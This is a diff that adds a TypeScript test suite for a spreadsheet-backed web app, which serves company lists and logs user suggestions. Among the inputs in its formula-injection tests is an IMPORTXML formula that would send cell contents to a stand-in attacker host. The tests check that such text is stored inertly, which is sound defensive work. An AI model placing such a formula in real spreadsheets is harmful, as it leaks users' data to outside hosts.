@@ -1,0 +1,368 @@
+import assert from 'node:assert/strict';
+import { beforeEach, describe, it } from 'node:test';
+
+import { checkCompanyList, type SuggestionEntry } from '../rules';
+import { createEndpoints, type Endpoints } from './handlers';
+import { CELL_LIMIT, LIST_HEADER, LOG, LOG_HEADER, LOG_LIST_SIZE } from './layout';
+import type { Range, WebRequest } from './platform';
+import { createStandIn, jsonOf, type StandInPlatform, type StandInSheet } from './standIn';
+
+const RECEIVED = new Date('2025-03-07T04:05:02.000Z');
+
+let platform: StandInPlatform;
+let endpoints: Endpoints;
+let warnings: string[];
+
+function sheet(name: string): StandInSheet {
+  const found = platform.book.getSheetByName(name);
+  assert.ok(found, `no sheet ${name}`);
+  return found;
+}
+
+function get(pathInfo?: string): unknown {
+  return jsonOf(endpoints.doGet({ pathInfo }));
+}
+
+function post(body: unknown, pathInfo = 'suggestions'): unknown {
+  const request: WebRequest = {
+    pathInfo,
+    postData: { contents: typeof body === 'string' ? body : JSON.stringify(body), type: 'application/json' },
+  };
+  return jsonOf(endpoints.doPost(request));
+}
+
+function entry(change: Partial<SuggestionEntry> = {}): SuggestionEntry {
+  return {
+    suggestion: 'Please add water brands',
+    userName: 'Hamza',
+    rating: 5,
+    timestamp: '2025-03-07T09:05:02.045',
+    ...change,
+  };
+}
+
+beforeEach(() => {
+  platform = createStandIn();
+  warnings = [];
+  endpoints = createEndpoints(platform, { now: () => RECEIVED, warn: (line) => warnings.push(line) });
+  endpoints.setup();
+  platform.trail.length = 0;
+});
+
+describe('GET of a list', () => {
+  it('serves each row below the header as one company, in the order of the sheet', () => {
+    sheet('drinks').type(
+      [
+        ['Fizzwick Cola', 'https://logos.example/1.png', 'Soda', 'First reason\nSecond reason'],
+        ['Glacivale', '', '', ''],
+        ['Fizzwick Cola', '', 'Other', 'Listed twice on purpose'],
+      ],
+      2,
+    );
+    const list = get('drinks');
+    assert.deepEqual(list, [
+      {
+        name: 'Fizzwick Cola',
+        logo: 'https://logos.example/1.png',
+        category: 'Soda',
+        reasons: ['First reason', 'Second reason'],
+      },
+      // Empty cells are missing keys: the drinks page shows "Unknown" for this category.
+      { name: 'Glacivale', logo: null, category: null, reasons: [] },
+      { name: 'Fizzwick Cola', logo: null, category: 'Other', reasons: ['Listed twice on purpose'] },
+    ]);
+    assert.deepEqual(checkCompanyList(list), []);
+    assert.deepEqual(get('tech'), []);
+  });
+
+  it('keeps what the operator types as text once the sheets are set up', () => {
+    sheet('tech').type([['7', '', '2024', 'TRUE']], 2);
+    assert.deepEqual(get('tech'), [{ name: '7', logo: null, category: '2024', reasons: ['TRUE'] }]);
+  });
+
+  it('leaves out a row that would spoil the list for every phone, and says which', () => {
+    const tech = sheet('tech');
+    tech.type([['Good one', '', 'Phones', 'A reason']], 2);
+    tech.type([['', '', '', '']], 3);
+    // A sheet that was not set up by the script parses what is typed in: these become a
+    // number, a truth value and a date.
+    tech.type([['', '', '', '']], 4);
+    for (const column of [1, 2, 3, 4]) tech.getRange(5, column, 3, 1).setNumberFormat('');
+    tech.type([['404', '', '', ''], ['Acme', 'false', '', '']], 5);
+    tech.getRange(7, 1, 1, 4).setValues([['Dated', '', new Date(0), '']]);
+    tech.type([['Good two', '', '', '']], 8);
+
+    const list = get('tech') as { name: string }[];
+    assert.deepEqual(
+      list.map((company) => company.name),
+      ['Good one', 'Good two'],
+    );
+    assert.deepEqual(warnings, [
+      'tech row 5 left out: the name cell holds a number, not text',
+      'tech row 6 left out: the logo cell holds true or false, not text',
+      'tech row 7 left out: the category cell holds a date, not text',
+    ]);
+    assert.deepEqual(checkCompanyList(list), []);
+  });
+
+  it('answers with JSON', () => {
+    const output = endpoints.doGet({ pathInfo: 'drinks' });
+    assert.deepEqual(jsonOf(output), []);
+  });
+});
+
+describe('routing and failures', () => {
+  const paths: { name: string; pathInfo: string | undefined; served: boolean }[] = [
+    { name: 'the drinks list', pathInfo: 'drinks', served: true },
+    { name: 'a slash after the name', pathInfo: 'tech/', served: true },
+    { name: 'the bare address', pathInfo: undefined, served: false },
+    { name: 'an empty path', pathInfo: '', served: false },
+    { name: 'a name in other letter case', pathInfo: 'Drinks', served: false },
+    { name: 'a longer path', pathInfo: 'drinks/extra', served: false },
+    { name: 'an unknown name', pathInfo: 'admin', served: false },
+  ];
+  for (const { name, pathInfo, served } of paths) {
+    it(`GET of ${name} ${served ? 'is served' : 'is answered with an error object'}`, () => {
+      const answer = get(pathInfo);
+      if (served) assert.ok(Array.isArray(answer));
+      else assert.match((answer as { error: string }).error, /\/exec\/drinks, \/exec\/tech/);
+    });
+  }
+
+  it('answers a missing sheet or an unbound script with an error object, not an exception', () => {
+    platform.book.sheets.delete('drinks');
+    assert.match((get('drinks') as { error: string }).error, /No sheet named "drinks".*setupCorvantis/);
+    platform.bound = false;
+    assert.match((get('tech') as { error: string }).error, /not bound/);
+    assert.match((post(entry()) as { error: string }).error, /not bound/);
+  });
+
+  it('answers a failing spreadsheet with an error object', () => {
+    const tech = sheet('tech');
+    tech.type([['A', '', '', '']], 2);
+    tech.getRange = () => {
+      throw new Error('Service Spreadsheets timed out');
+    };
+    assert.deepEqual(get('tech'), { error: 'Service Spreadsheets timed out' });
+  });
+});
+
+describe('POST of a suggestion', () => {
+  it('appends one row per entry and lists it back with the four keys', () => {
+    assert.deepEqual(post(entry()), { ok: true });
+    assert.deepEqual(post(entry({ suggestion: 'Second', userName: '', rating: 0 })), { ok: true });
+    const log = sheet('suggestions');
+    assert.deepEqual(log.rowValues(1), [...LOG_HEADER]);
+    assert.deepEqual(log.rowValues(2), [
+      '2025-03-07T04:05:02.000Z',
+      5,
+      'Hamza',
+      'Please add water brands',
+      '2025-03-07T09:05:02.045',
+    ]);
+    assert.deepEqual(get('suggestions'), [
+      entry({ suggestion: 'Second', userName: '', rating: 0 }),
+      entry(),
+    ]);
+  });
+
+  const formulaLike = [
+    '=1+1',
+    '=IMPORTXML("https://attacker.example/?q="&A1,"//a")',
+    '+44 20 7946 0000',
+    '-1',
+    '@SUM(A1:A9)',
+    '0123',
+    'TRUE',
+    "'=quoted",
+  ];
+  for (const text of formulaLike) {
+    it(`stores ${JSON.stringify(text)} as that very text, never as a formula or a number`, () => {
+      const posted = entry({ suggestion: text, userName: text, timestamp: '=NOW()' });
+      assert.deepEqual(post(posted), { ok: true });
+      const log = sheet('suggestions');
+      assert.deepEqual(log.formulaCells(), []);
+      for (const column of [LOG.userName, LOG.suggestion, LOG.timestamp]) {
+        assert.equal(log.cell(2, column).value, column === LOG.timestamp ? '=NOW()' : text);
+        assert.equal(log.cell(2, column).format, '@');
+      }
+      assert.deepEqual(get('suggestions'), [posted]);
+    });
+  }
+
+  it('keeps texts longer than a cell whole across the cells after the row', () => {
+    const suggestion = 'ر'.repeat(CELL_LIMIT * 40 + 7);
+    const userName = 'n'.repeat(CELL_LIMIT + 1);
+    assert.deepEqual(post(entry({ suggestion, userName })), { ok: true });
+    const log = sheet('suggestions');
+    // 41 cells of suggestion and 2 of name: 7 fixed columns and 40 + 1 continued ones.
+    assert.equal(log.getLastColumn(), 7 + 40 + 1);
+    assert.ok(log.getMaxColumns() >= 48, 'the grid grew to take the row');
+    assert.equal(log.cell(2, LOG.suggestionCells).value, 41);
+    assert.deepEqual(log.formulaCells(), []);
+    assert.deepEqual(get('suggestions'), [entry({ suggestion, userName })]);
+  });
+
+  it('grows the sheet by a row when its grid is full', () => {
+    const log = sheet('suggestions');
+    log.maxRows = 1;
+    assert.deepEqual(post(entry()), { ok: true });
+    assert.equal(log.getMaxRows(), 2);
+    assert.deepEqual(get('suggestions'), [entry()]);
+  });
+
+  const refused: { name: string; body: unknown; pathInfo?: string; error: RegExp }[] = [
+    { name: 'a body that is not JSON', body: '{"suggestion":', error: /not JSON/ },
+    { name: 'a rating of 9', body: entry({ rating: 9 }), error: /refused/ },
+    { name: 'a blank suggestion', body: entry({ suggestion: '   ' }), error: /refused/ },
+    { name: 'an entry without a rating', body: { suggestion: 'x' }, error: /refused/ },
+    { name: 'an array of entries', body: [entry()], error: /refused/ },
+    { name: 'a post to a list', body: entry(), pathInfo: 'drinks', error: /takes no posts/ },
+    { name: 'a post to the bare address', body: entry(), pathInfo: '', error: /No endpoint/ },
+  ];
+  for (const { name, body, pathInfo, error } of refused) {
+    it(`refuses ${name} and writes nothing`, () => {
+      const answer = post(body, pathInfo) as { ok: boolean; error: string };
+      assert.equal(answer.ok, false);
+      assert.match(answer.error, error);
+      assert.equal(sheet('suggestions').getLastRow(), 1);
+      assert.deepEqual(
+        platform.trail.filter((line) => line.startsWith('write') || line === 'lock'),
+        [],
+      );
+    });
+  }
+
+  it('refuses a post without a body', () => {
+    const answer = jsonOf(endpoints.doPost({ pathInfo: 'suggestions' }));
+    assert.deepEqual(answer, { ok: false, error: 'The post has no body' });
+  });
+});
+
+describe('the script lock around an append', () => {
+  it('chooses the row, writes it and flushes it while holding the lock', () => {
+    post(entry({ suggestion: 'x'.repeat(CELL_LIMIT + 1) }));
+    const trail = platform.trail;
+    const lock = trail.indexOf('lock');
+    const unlock = trail.indexOf('unlock');
+    assert.ok(lock >= 0 && unlock > lock, trail.join('\n'));
+    assert.equal(trail.lastIndexOf('unlock'), unlock, 'locked once');
+    assert.equal(trail.indexOf('last row of suggestions', lock) > lock, true);
+    const writes = trail.flatMap((line, index) => (line.startsWith('write') ? [index] : []));
+    assert.ok(writes.length > 0);
+    assert.ok(writes.every((index) => index > lock && index < unlock), trail.join('\n'));
+    assert.equal(trail[unlock - 1], 'flush');
+    // The fixed cells land last: a reader that comes in between finds an incomplete row.
+    assert.equal(trail[unlock - 2], 'write suggestions!A2:A2');
+  });
+
+  it('stores nothing when another post keeps the lock past the wait', () => {
+    platform.lockKeptElsewhere = true;
+    assert.deepEqual(post(entry()), {
+      ok: false,
+      error: 'Too many suggestions at once; nothing was stored',
+    });
+    assert.equal(sheet('suggestions').getLastRow(), 1);
+    platform.lockKeptElsewhere = false;
+    assert.deepEqual(post(entry()), { ok: true });
+  });
+
+  it('lets go of the lock when a write fails, so later posts still get through', () => {
+    const log = sheet('suggestions');
+    const realGetRange = log.getRange.bind(log);
+    let calls = 0;
+    log.getRange = (row, column, rows, columns): Range => {
+      calls += 1;
+      if (calls === 3) throw new Error('Service Spreadsheets failed');
+      return realGetRange(row, column, rows, columns);
+    };
+    assert.deepEqual(post(entry()), { ok: false, error: 'Service Spreadsheets failed' });
+    assert.equal(platform.trail.at(-1), 'unlock');
+    log.getRange = realGetRange;
+    assert.deepEqual(post(entry({ suggestion: 'After the failure' })), { ok: true });
+    assert.deepEqual(
+      (get('suggestions') as SuggestionEntry[]).map((listed) => listed.suggestion),
+      ['After the failure'],
+    );
+  });
+
+  it('gives every post a row of its own, in the order they came', () => {
+    for (let n = 1; n <= 30; n++) post(entry({ suggestion: `Post ${n}`, rating: n % 6 }));
+    const log = sheet('suggestions');
+    for (let n = 1; n <= 30; n++) {
+      assert.equal(log.cell(n + 1, LOG.suggestion).value, `Post ${n}`);
+      assert.equal(log.cell(n + 1, LOG.rating).value, n % 6);
+    }
+    assert.equal(log.getLastRow(), 31);
+  });
+});
+
+describe('GET of the suggestions', () => {
+  it(`lists the ${LOG_LIST_SIZE} newest entries, newest first`, () => {
+    for (let n = 1; n <= 60; n++) post(entry({ suggestion: `Post ${n}` }));
+    const listed = (get('suggestions') as SuggestionEntry[]).map((e) => e.suggestion);
+    assert.equal(listed.length, LOG_LIST_SIZE);
+    assert.equal(listed[0], 'Post 60');
+    assert.equal(listed.at(-1), 'Post 11');
+  });
+
+  it('reads further up past rows the app could not show', () => {
+    for (let n = 1; n <= 55; n++) post(entry({ suggestion: `Post ${n}` }));
+    const log = sheet('suggestions');
+    log.clearRow(56); // Post 55
+    log.getRange(50, LOG.rating, 1, 1).setValues([['lots']]); // Post 49
+    log.getRange(20, LOG.suggestion, 1, 1).setValues([[12]]); // Post 19
+    const listed = (get('suggestions') as SuggestionEntry[]).map((e) => e.suggestion);
+    assert.equal(listed.length, LOG_LIST_SIZE);
+    assert.equal(listed[0], 'Post 54');
+    assert.ok(!listed.includes('Post 49') && !listed.includes('Post 19'));
+    assert.equal(listed.at(-1), 'Post 3');
+  });
+
+  it('lists an empty log as an empty array', () => {
+    assert.deepEqual(get('suggestions'), []);
+  });
+});
+
+describe('setup and the list check', () => {
+  it('makes the three sheets with their headers, and a second run changes nothing', () => {
+    const fresh = createStandIn();
+    const made = createEndpoints(fresh).setup();
+    assert.deepEqual([...fresh.book.sheets.keys()], ['drinks', 'tech', 'suggestions']);
+    assert.equal(made.filter((line) => line.startsWith('Made')).length, 3);
+    const drinks = fresh.book.getSheetByName('drinks');
+    assert.deepEqual(drinks?.rowValues(1), [...LIST_HEADER]);
+    assert.equal(drinks?.frozenRows, 1);
+    assert.equal(drinks?.cell(900, 4).format, '@');
+
+    drinks?.type([['Kept', '', '', '']], 2);
+    fresh.trail.length = 0;
+    assert.deepEqual(createEndpoints(fresh).setup(), [
+      'The sheets drinks, tech and suggestions are ready.',
+    ]);
+    assert.deepEqual(drinks?.rowValues(2), ['Kept']);
+    assert.deepEqual(
+      fresh.trail.filter((line) => line.startsWith('write')),
+      [],
+    );
+  });
+
+  it('leaves a sheet that already holds rows as it is', () => {
+    const fresh = createStandIn();
+    fresh.book.insertSheet('tech').type([['Company pasted into row 1', '', '', '']]);
+    createEndpoints(fresh).setup();
+    assert.deepEqual(fresh.book.getSheetByName('tech')?.rowValues(1), ['Company pasted into row 1']);
+  });
+
+  it('tells the operator what each list serves and which rows it leaves out', () => {
+    const drinks = sheet('drinks');
+    drinks.type([['A', '', '', ''], ['B', '', '', '']], 2);
+    drinks.getRange(3, 1, 1, 1).setNumberFormat('').setValues([[3]]);
+    platform.book.sheets.delete('tech');
+    assert.deepEqual(endpoints.checkLists(), [
+      'drinks row 3 left out: the name cell holds a number, not text',
+      'drinks: 1 companies served, 1 rows left out',
+      'tech: No sheet named "tech": run setupCorvantis once',
+    ]);
+  });
+});
